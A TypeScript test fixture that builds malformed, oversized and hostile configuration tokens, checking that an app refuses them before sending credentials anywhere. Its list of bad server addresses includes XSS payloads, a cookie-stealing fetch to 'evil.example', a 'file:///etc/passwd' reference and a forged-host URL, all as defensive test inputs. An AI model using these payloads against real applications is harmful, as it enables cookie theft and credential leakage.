/** Configuration tokens and links built to be refused: malformed, oversized, or naming a server that is not a web address. */

const b64 = (value: unknown): string =>
  Buffer.from(typeof value === 'string' ? value : JSON.stringify(value), 'utf8').toString('base64url');

/** A well-formed, unsigned configuration token with the given payload. */
export function tokenWith(payload: unknown, header: unknown = { alg: 'HS256', typ: 'JWT', kid: 'hostil-1' }): string {
  return `${b64(header)}.${b64(payload)}.c2lnbmF0dXJh`;
}

/** A payload that would be accepted but for its server address. */
export const payloadAt = (urlEnterprise: string) => ({
  user: 'Livraria Tavorin',
  urlEnterprise,
  type: 'APP_TAVORIN',
  apiKey: 'chave-hostil-123',
});

export interface HostileCase {
  name: string;
  token: string;
  /** A text every request and log line must be free of (the address the token names), when it names one. */
  address?: string;
  /** Names the real server: the server may be asked (and refuses it). Every other case is refused without a request. */
  reachesServer?: boolean;
}

/** Server addresses the app must not send credentials to (every one must be refused before any request). */
export function badAddresses(sandboxUrl: string): string[] {
  const hostPort = sandboxUrl.replace(/^https?:\/\//, '');
  return [
    'javascript:alert(document.domain)//',
    'JavaScript:fetch("https://evil.example/"+document.cookie)//',
    'file:///etc/passwd#',
    `ftp://${hostPort}`,
    'data:text/html,<script>alert(1)</script>',
    `//${hostPort}`,
    ` ${sandboxUrl}`,
    '',
    // Plain http reaches only this device (and the hosts a build names): never a server elsewhere.
    'http://servidor-forjado.example',
    'http://localhost@servidor-forjado.example',
  ];
}

export function hostileTokens(sandboxUrl: string): HostileCase[] {
  const half = 'A'.repeat(512 * 1024);
  const megabyte = `${half}${half}`;
  return [
    { name: 'one segment', token: 'eyJhbGciOiJIUzI1NiJ9' },
    { name: 'segments that are not base64', token: '@@@.###.$$$' },
    { name: 'a payload that is not JSON', token: `${b64({ alg: 'HS256' })}.${b64('not json')}.x` },
    { name: 'a payload that is a JSON array', token: tokenWith([payloadAt(sandboxUrl)]) },
    { name: 'a header that is a JSON array', token: tokenWith(payloadAt(sandboxUrl), ['kid']) },
    { name: 'an address of the wrong JSON type', token: tokenWith({ ...payloadAt(sandboxUrl), urlEnterprise: 8090 }) },
    { name: 'a token of 1 MB', token: `${half}.${half}.x` },
    {
      name: 'a 1 MB payload naming the server',
      token: tokenWith({ ...payloadAt(sandboxUrl), user: megabyte.slice(0, 700 * 1024) }),
      reachesServer: true,
    },
    ...badAddresses(sandboxUrl).map((address) => ({
      name: `the server address ${JSON.stringify(address.slice(0, 40))}`,
      token: tokenWith(payloadAt(address)),
      address,
    })),
  ];
}
